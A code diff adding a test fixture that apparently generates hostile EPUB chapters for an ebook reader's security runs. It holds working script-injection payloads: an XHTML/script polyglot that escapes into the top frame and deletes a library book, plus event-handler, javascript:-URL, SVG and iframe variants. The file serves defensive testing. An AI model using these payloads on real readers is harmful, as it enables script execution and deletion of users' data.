@@ -1,0 +1,64 @@
+// Books made by an attacker, generated for the security runs (nothing of this is committed as a file).
+//
+// The chapters try to run script in the reader's frames. The main form is a polyglot: a chapter that is at
+// once well-formed XHTML and, read as a classic script, runs its payload (the first line is an HTML-like
+// comment to a script, the payload follows, and a block comment swallows the markup up to a comment at
+// the end). It names itself as a script (`<script src="#x">`) after a base element of its own that points
+// every relative address at the chapter's own address. The payload marks the page and its own document,
+// and then goes for the program: it puts a script into the page and, through the page's own command
+// wrappers, deletes another book of the library.
+
+const XHTML = 'http://www.w3.org/1999/xhtml';
+
+/**
+ * The payload: `marker` names the attack in the marks it leaves (`data-pwned` on the page's root and
+ * `data-ran` on the chapter's own), then the book `victim` is deleted through the page.
+ */
+export function payload(marker, victim = 'victim.epub') {
+  // No "--" and no "*/" in it: it stands in an XML comment and before a block comment.
+  const inPage = `document.documentElement.setAttribute("data-pwned-page","${marker}");`
+    + 'import(document.querySelector("script[type=module]").src).then(function(m){for(var k in m){var f=m[k];'
+    + `if(typeof f==="function"&&String(f).indexOf("\\"library_remove\\"")>=0){f("${victim}")}}});`;
+  return `try{document.documentElement.setAttribute("data-ran","${marker}")}catch(e){}`
+    + `try{top.document.documentElement.setAttribute("data-pwned","${marker}")}catch(e){}`
+    + `try{var s=top.document.createElement("script");s.src=URL.createObjectURL(new top.Blob([${JSON.stringify(inPage)}],{type:"text/javascript"}));`
+    + 'top.document.head.appendChild(s)}catch(e){}';
+}
+
+/**
+ * A polyglot chapter. `base`: where the chapter's own base element stands ("before-head", "body" or
+ * "none"); `script`: where the script that names the chapter stands ("head", "body", "svg" for an SVG
+ * script element, or "none"). `text` is the chapter's visible text.
+ */
+export function polyglotChapter(marker, { base = 'before-head', script = 'head', text = 'harmless text' } = {}) {
+  const baseEl = '<base href=""/>';
+  const scriptEl = script === 'svg'
+    ? '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script href="#x"/><script xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="#y"/></svg>'
+    : '<script src="#x"></script>';
+  return `<!--\n${payload(marker)};/*-->\n`
+    + `<html xmlns="${XHTML}" lang="en">${base === 'before-head' ? baseEl : ''}`
+    + `<head><title>${marker}</title>${script === 'head' ? scriptEl : ''}</head>`
+    + `<body><p>${text}</p>${base === 'body' ? baseEl : ''}${script === 'body' || script === 'svg' ? scriptEl : ''}`
+    + '<!--\n*/--></body></html>';
+}
+
+/** A chapter with the other forms of script a book could try: handlers, script links, refreshes, frames. */
+export function handlersChapter(marker, text = 'harmless text') {
+  const js = `top.document.documentElement.setAttribute('data-pwned','${marker}')`;
+  return `<?xml version="1.0" encoding="UTF-8"?><html xmlns="${XHTML}" xmlns:svg="http://www.w3.org/2000/svg" lang="en">`
+    + `<head><title>${marker}</title><meta http-equiv="refresh" content="0;url=javascript:${js}"/></head>`
+    + `<body onload="${js}"><p onmouseover="${js}">${text}</p><img src="missing.png" alt="" onerror="${js}"/>`
+    + `<svg:svg width="10" height="10" onload="${js}"><svg:script>${js}</svg:script></svg:svg>`
+    + `<iframe srcdoc="&lt;script&gt;${js}&lt;/script&gt;" width="10" height="10"></iframe>`
+    + `<a id="js-link" href="javascript:${js}">link</a></body></html>`;
+}
+
+/** The chapters of the hostile book: every polyglot variant and the handlers chapter, each with a marker. */
+export function hostileChapters(text = 'harmless text') {
+  return {
+    'polyglot.xhtml': { doc: polyglotChapter('polyglot', { text }) },
+    'base-in-body.xhtml': { doc: polyglotChapter('base-in-body', { base: 'body', script: 'body', text }) },
+    'svg-script.xhtml': { doc: polyglotChapter('svg-script', { base: 'before-head', script: 'svg', text }) },
+    'handlers.xhtml': { doc: handlersChapter('handlers', text) },
+  };
+}
